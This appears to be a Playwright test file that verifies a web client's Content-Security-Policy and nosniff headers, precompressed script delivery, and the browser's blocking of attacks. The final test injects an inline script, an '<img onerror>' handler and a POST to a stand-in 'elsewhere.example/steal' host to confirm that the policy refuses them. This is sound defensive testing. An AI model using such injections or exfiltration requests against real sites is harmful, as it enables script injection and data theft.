/*
 * Checks the headers the client is served with and that the browser enforces the policy in them.
 * The header tests compare answers fetched directly, while the last test tries three forbidden
 * actions inside the page and reads back the violations that watchBlocked collected there.
 */
import { statSync } from 'node:fs';
import type { Page } from '@playwright/test';
import { test, expect } from './support/fixtures';

/** The directives of the violations the page reported. */
async function watchBlocked(page: Page) {
  // An init script runs before the page's own scripts, so violations during loading are seen as
  // well. It therefore has to be added before goto. The list lives on window because the test and
  // the page share no memory; each call of directives fetches its current state.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (e) => seen.push(e.effectiveDirective));
  });
  return { directives: () => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations) };
}

test('the client is served with its content policy and nosniff', async ({ page, demo }) => {
  const res = (await page.goto(demo))!;
  const headers = res.headers();
  expect(headers['x-content-type-options']).toBe('nosniff');
  const csp = headers['content-security-policy']!;
  expect(csp).toContain("script-src 'self'");
  // The demo address is expected to end with a slash, as the path is appended to it directly.
  expect(csp).toContain(`connect-src 'self' blob: ${demo}exmobile/`);
  await expect(page.locator('[data-win="root"]')).toBeVisible();

  // The worker runs under its own script's policy; a script the page loads runs under the page's.
  const worker = await page.request.get(new URL('sw.js', demo).href);
  expect(worker.headers()['content-security-policy']).toBe(csp);
  const script = await page.request.get(new URL((await page.locator('script[type="module"]').getAttribute('src'))!, demo).href);
  expect(script.ok()).toBe(true);
  expect(script.headers()['content-security-policy']).toBeUndefined();
});

test('the start script is sent as the build compressed it, not compressed again per answer', async ({ page, demo }) => {
  await page.goto(demo);
  const script = new URL((await page.locator('script[type="module"]').getAttribute('src'))!, demo);
  // A client that accepts both encodings must get br, one that accepts just gzip must get gzip.
  // The suffix names the built file whose size is compared.
  for (const [accepted, encoding, suffix] of [
    ['br, gzip', 'br', '.br'],
    ['gzip', 'gzip', '.gz'],
  ] as const) {
    const res = await page.request.get(script.href, { headers: { 'Accept-Encoding': accepted } });
    expect(res.headers()['content-encoding']).toBe(encoding);
    expect(res.headers()['vary']).toMatch(/accept-encoding/i);
    // The path starts with a slash, so /a.js with .br is read from dist/a.js.br. The build has to
    // exist, or statSync throws. Equal lengths show that the stored file was sent.
    const built = statSync(new URL(`../../dist${script.pathname}${suffix}`, import.meta.url)).size;
    expect(Number(res.headers()['content-length'])).toBe(built);
  }
});

// A page of its own, outside the guard that fails every test on a blocked script.
test('an injected inline script, an inline handler and a request elsewhere are blocked', async ({ browser, demo }) => {
  // browser.newPage() creates a context of its own, which is why the test closes the page itself
  // at the end.
  const page = await browser.newPage();
  const blocked = await watchBlocked(page);
  await page.goto(demo);
  await expect(page.locator('[data-win="root"]')).toBeVisible();

  const outcome = await page.evaluate(async () => {
    const w = window as unknown as Record<string, unknown>;
    const script = document.createElement('script');
    script.textContent = 'window.inlineRan = true';
    document.head.append(script);
    // Markup inserted this way does not run script elements but does attach handlers, so the
    // script above is appended as an element and the handler comes in as markup. The image fails
    // to load, which would fire onerror.
    document.body.insertAdjacentHTML('beforeend', '<img src="x" onerror="window.handlerRan = true">');
    let foreign: string;
    try {
      // fetch rejects for a policy block and for a network failure alike, so "refused" alone does
      // not prove the policy at work. The connect-src violation expected below does.
      await fetch('https://elsewhere.example/steal', { method: 'POST', body: 'x' });
      foreign = 'sent';
    } catch {
      foreign = 'refused';
    }
    // The image fails some time after it is inserted; without this pause the handler's flag could
    // be read too early.
    await new Promise((r) => setTimeout(r, 100));
    return { inline: w.inlineRan ?? false, handler: w.handlerRan ?? false, foreign };
  });
  expect(outcome).toEqual({ inline: false, handler: false, foreign: 'refused' });
  // Violation events arrive on their own time, hence the polling. The three directives stand for
  // the script, the handler and the request; order and repeats do not matter.
  await expect.poll(blocked.directives).toEqual(expect.arrayContaining(['script-src-elem', 'script-src-attr', 'connect-src']));
  await page.close();
});
